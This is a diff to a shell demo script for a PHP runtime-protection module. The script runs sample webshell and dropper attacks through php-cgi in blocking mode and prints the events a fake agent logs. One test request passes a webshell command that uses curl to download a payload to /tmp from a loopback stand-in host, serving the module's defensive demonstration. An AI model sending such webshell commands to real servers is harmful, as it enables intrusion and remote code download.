@@ -56,6 +56,44 @@ php -n -d extension="$bin/vexa.so" -r 'echo "vexa ", phpversion("vexa"), " loade
 php -n -d extension="$bin/vexa.so" -m | grep -x vexa
 INNER
 
-step "Not shown yet"
-echo "The module's hooks (entry stubs, per-call decision, events on the agent socket) are not"
-echo "built yet: PHP loads vexa, but calls are not matched, logged or blocked. See README."
+step "PHP under attack: php-cgi with vexa loaded, mode BLOCK, events on a fake agent"
+agent="$root/$build/tests/fake_agent"
+mkdir -p "$work/conf" "$work/www/uploads"
+cp "$root/demo/attacks/"*.php "$work/www/"
+printf 'TAVRIN:\n  mode: BLOCK\n' >"$work/conf/zentrix-merged.config"
+printf 'path_to_log_new=sock:%s/agent.sock\n' "$work" >"$work/data/module.ini"
+"$agent" "$work/agent.sock" "$work/events.txt" "$work/agent.ready" &
+agent_pid=$!
+for _ in $(seq 1 200); do [ -e "$work/agent.ready" ] && break; sleep 0.05; done
+unshare -m --propagation private bash -s "$bin" "$work" <<'INNER'
+set -uo pipefail
+bin=$1 work=$2
+mkdir -p /usr/share/vexa-php-opts /etc/sysconfig/zentrix
+mount --bind "$work/data" /usr/share/vexa-php-opts
+mount --bind "$work/conf" /etc/sysconfig/zentrix
+cp "$work/rules.v2" /usr/share/vexa-php-opts/.rules.v2
+cgi() {  # script, query string
+  env REDIRECT_STATUS=200 REQUEST_METHOD=GET SCRIPT_FILENAME="$work/www/$1" QUERY_STRING="$2" \
+    REQUEST_URI="/$1?$2" REMOTE_ADDR=203.0.113.50 php-cgi -n -d extension="$bin/vexa.so" | sed '1,/^\r*$/d'
+}
+echo "GET /webshell.php?cmd=curl http://127.0.0.1:9/payload.sh -o /tmp/payload.sh"
+cgi webshell.php 'cmd=curl+http%3A%2F%2F127.0.0.1%3A9%2Fpayload.sh+-o+%2Ftmp%2Fpayload.sh'
+echo "GET /dropper.php"
+cgi dropper.php ''
+INNER
+"$agent" --send-end "$work/agent.sock"
+wait "$agent_pid"
+
+step "The agent's decoded events"
+# One event a line: key fields, then the environment entries separated by tabs.
+grep -v 'name=vexa_report_only' "$work/events.txt" | grep '^event' | while IFS= read -r line; do
+  field() { tr '\t' '\n' <<<"$line" | sed -n "s/^$1=//p" | head -n1; }
+  head=${line%%$'\t'*}
+  echo "rule:      $(sed -n 's/.*rule=\([0-9]*\).*/\1/p' <<<"$head") ($(sed -n 's/.*description=[^:]*:\(.*\)/\1/p' <<<"$head"))"
+  echo "action:    $(sed -n 's/.*action=\([A-Z]*\).*/\1/p' <<<"$head")"
+  echo "function:  $(field PHPFP_NAM)"
+  echo "argument:  $(field PHPFP_A)"
+  echo "URI:       $(field PHPE_REQUEST_URI)"
+  echo "client:    $(sed -n 's/.* ip=\([^ ]*\).*/\1/p' <<<"$head")"
+  echo
+done
